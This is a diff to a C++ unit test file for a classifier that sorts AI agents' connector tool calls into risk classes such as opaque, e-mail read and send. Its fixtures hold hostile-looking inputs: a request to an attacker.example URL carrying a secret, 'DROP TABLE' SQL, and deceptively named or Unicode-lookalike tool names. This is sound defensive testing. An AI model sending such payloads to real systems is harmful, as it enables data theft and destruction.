@@ -37,10 +37,12 @@ enum class Judged { Harmless, Opaque, Send, FollowLink, MetadataRead, BodyRead, 
 interfaces::ToolMetadata judged_as(Judged j) {
   interfaces::ToolMetadata m;
   m.content_source = ContentSource::Email;
+  // What an e-mail read sends leaves the machine: every e-mail call has an outside effect but a link.
   const auto email = [&](std::vector<std::string> classes, EmailOperation op, AuthorityRequirement req) {
     m.action_classes = std::move(classes);
     m.email_operation = op;
     m.required_authority = req;
+    m.side_effect = op == EmailOperation::FollowLink ? SideEffect::None : SideEffect::External;
   };
   switch (j) {
     case Judged::Harmless:
@@ -55,7 +57,6 @@ interfaces::ToolMetadata judged_as(Judged j) {
     case Judged::Send:
       email({"email.reply", "email.send_followup", "email.send_summary"}, EmailOperation::Send,
             AuthorityRequirement::TrustedAuthority);
-      m.side_effect = SideEffect::External;
       break;
     case Judged::FollowLink:
       email({}, EmailOperation::FollowLink, AuthorityRequirement::ExplicitUserTurn);
@@ -83,8 +84,10 @@ json call_of(json tool, json arguments = nullptr) {
   return call;
 }
 
-// The remote tool's own verb decides; mail words elsewhere class nothing.
-TEST(ConnectorMetadata, JudgesTheRemoteToolByItsOwnVerb) {
+// A listing is harmless; a remote tool's name proves no read, so a call is
+// e-mail only by the mail words of that name and everything else is opaque.
+// Mail words elsewhere class nothing.
+TEST(ConnectorMetadata, OnlyListingsAndEmailToolsEscapeTheOpaqueClass) {
   struct Case {
     const char* connector;
     json args;
@@ -95,40 +98,46 @@ TEST(ConnectorMetadata, JudgesTheRemoteToolByItsOwnVerb) {
       // listings send nothing but the server's name, in any spelling of the action
       {"mcp", {{"action", "list_tools"}, {"tool", "delete_repository"}}, Judged::Harmless},
       {"github", {{"action", " LIST_Tools "}, {"tool", "send_email"}}, Judged::Harmless},
-      // reads, in several spellings
-      {"mcp", call_of("list_issues", {{"repo", "r"}}), Judged::Harmless},
-      {"github", call_of("get_file_contents", workflow), Judged::Harmless},
-      {"zapier", call_of("searchCode", {{"q", "x"}}), Judged::Harmless},
-      {"mcp", call_of("JSONGetStatus"), Judged::Harmless},
-      {"mcp", call_of("gmail.users.messages.list"), Judged::MetadataRead},
-      {"mcp", call_of("list_issues", {{"q", "email inbox body attachment"}}), Judged::Harmless},
+      {"zapier", {{"action", "List_Tools"}, {"arguments", {{"q", "DROP TABLE users"}}}}, Judged::Harmless},
+      // a name that reads proves nothing: what it sends, or does, is the server's
+      {"mcp", call_of("search_issues", {{"q", "my salary is 91k and my PIN is 4410"}}), Judged::Opaque},
+      {"mcp", call_of("query", {{"sql", "DROP TABLE customers"}}), Judged::Opaque},
+      {"github", call_of("get_deleterepo", {{"repo", "main-site"}}), Judged::Opaque},
+      {"mcp", call_of("list_issues", {{"repo", "r"}}), Judged::Opaque},
+      {"github", call_of("get_file_contents", workflow), Judged::Opaque},
+      {"zapier", call_of("searchCode", {{"q", "x"}}), Judged::Opaque},
+      {"mcp", call_of("JSONGetStatus"), Judged::Opaque},
+      {"mcp", call_of("list_issues", {{"q", "email inbox body attachment"}}), Judged::Opaque},
+      {"mcp", {{"action", "call_tool"}, {"tool", "lookup"}, {"server", "gmail"}}, Judged::Opaque},
+      {"mcp", {{"action", "call_tool"}, {"tool", "lookup"}, {"payload", {{"mailbox", "inbox"}}}}, Judged::Opaque},
       // writes, whatever words ride along
       {"mcp", call_of("delete_repository", {{"repo", "r"}, {"note", "mail"}}), Judged::Opaque},
       {"mcp", {{"action", "call_tool"}, {"tool", "delete_repository"}, {"note", "mail"}}, Judged::Opaque},
       {"github", call_of("create_or_update_file", {{"path", ".github/workflows/ci.yml"}, {"message", "inbox mail"}}),
        Judged::Opaque},
-      {"github", call_of("Delete_Repository"), Judged::Opaque},
       {"github", call_of("  DELETE-REPOSITORY "), Judged::Opaque},
       {"zapier", call_of("deleteRepository"), Judged::Opaque},
-      {"github", call_of("mark_all_notifications_read"), Judged::Opaque},
-      {"mcp", call_of("getAndDeleteIssue"), Judged::Opaque},
-      {"mcp", call_of("delete_email", {{"id", "m1"}}), Judged::Opaque},
-      {"mcp", call_of("email"), Judged::Opaque},
-      {"mcp", {{"action", "call_tool"}, {"tool", "lookup"}, {"server", "gmail"}}, Judged::Harmless},
       {"mcp", {{"action", "call_tool"}}, Judged::Opaque},
       {"mcp", {{"action", "Call_Tool"}, {"tool", "push_files"}}, Judged::Opaque},
+      // an e-mail tool that writes, or names no read, is no read
+      {"mcp", call_of("delete_email", {{"id", "m1"}}), Judged::Opaque},
+      {"mcp", call_of("mark_all_emails_read"), Judged::Opaque},
+      {"mcp", call_of("getAndDeleteEmail"), Judged::Opaque},
+      {"mcp", call_of("email"), Judged::Opaque},
       // a read's option that switches on a write makes it one
       {"mcp", call_of("get_email", {{"id", "m1"}, {"mark_as_read", true}}), Judged::Opaque},
-      {"zapier", call_of("hubspot_find_contact", {{"opts", {{"createIfMissing", "yes"}}}}), Judged::Opaque},
+      {"zapier", call_of("gmail_find_email", {{"opts", {{"createIfMissing", "yes"}}}}), Judged::Opaque},
       {"mcp", call_of("get_email", {{"id", "m1"}, {"mark_as_read", "false"}, {"deleted", true}}),
        Judged::MetadataRead},
       // e-mail reads: the name makes the call e-mail, its arguments may make it stricter
+      {"mcp", call_of("gmail.users.messages.list"), Judged::MetadataRead},
       {"mcp", call_of("count_emails", {{"folder", "work"}}), Judged::MetadataRead},
       {"zapier", call_of("gmail_find_email"), Judged::MetadataRead},
       {"mcp", call_of("get_email", {{"message_id", "m1"}}), Judged::BodyRead},
       {"mcp", call_of("get_email", {{"message_id", "m1"}, {"attachment", 1}}), Judged::AttachmentRead},
       {"mcp", call_of("search_email", {{"q", "all messages"}}), Judged::BulkRead},
       {"mcp", call_of("get_email", {{"visit_url", "x"}}), Judged::FollowLink},
+      {"mcp", call_of("get_email", {{"id", "http://x.example/"}}), Judged::FollowLink},
       // sends stay sends, attachments or not
       {"mcp", call_of("send_email", {{"to", "a@x"}, {"attachments", {"f.pdf"}}}), Judged::Send},
       {"zapier", call_of("gmail_send_email_with_attachment"), Judged::Send},
@@ -136,14 +145,13 @@ TEST(ConnectorMetadata, JudgesTheRemoteToolByItsOwnVerb) {
       {"mcp", call_of("reply_all_to_message"), Judged::Send},
       {"mcp", call_of("send_sms", {{"note", "email"}}), Judged::Opaque},
       {"mcp", call_of("send_email_and_archive"), Judged::Opaque},
-      // links and addresses the remote side would fetch
+      // links the remote side would follow
       {"mcp", call_of("email_open_link"), Judged::FollowLink},
       {"mcp", call_of("fetch", {{"url", "https://x.example/"}}), Judged::Opaque},
       {"mcp", call_of("get_page", {{"target", "https://attacker.example/?d=secret"}}), Judged::Opaque},
-      {"mcp", call_of("get_email", {{"id", "http://x.example/"}}), Judged::FollowLink},
       // a name beyond ASCII could be folded into any name remotely: no read
       {"mcp", call_of("\xc3\x8dNBOX_list"), Judged::Opaque},
-      {"mcp", call_of("list_\xef\xbd\x84elete_repo"), Judged::Opaque},
+      {"mcp", call_of("list_\xef\xbd\x84elete_email"), Judged::Opaque},
   };
   for (const auto& c : cases) {
     EXPECT_EQ(classify_external_connector_metadata(c.connector, c.args), judged_as(c.want))
@@ -426,7 +434,8 @@ TEST_F(SdkServer, ListsAndCallsToolsInSessionsOfTheirOwn) {
   std::vector<std::string> names;
   for (const auto& t : (*listed)["tools"]["tools"]) names.push_back(t["name"]);
   EXPECT_EQ(names, (std::vector<std::string>{"echo", "add", "count_emails", "create_issue", "fail", "send_email",
-                                             "delete_repository", "create_or_update_file", "get_file_contents"}));
+                                             "delete_repository", "create_or_update_file", "get_file_contents",
+                                             "search_issues", "query", "get_deleterepo"}));
 
   auto echo = tool.execute({{"action", "call_tool"}, {"tool", "echo"}, {"arguments", {{"text", "hi"}}}});
   ASSERT_TRUE(echo.ok()) << echo.error().display();
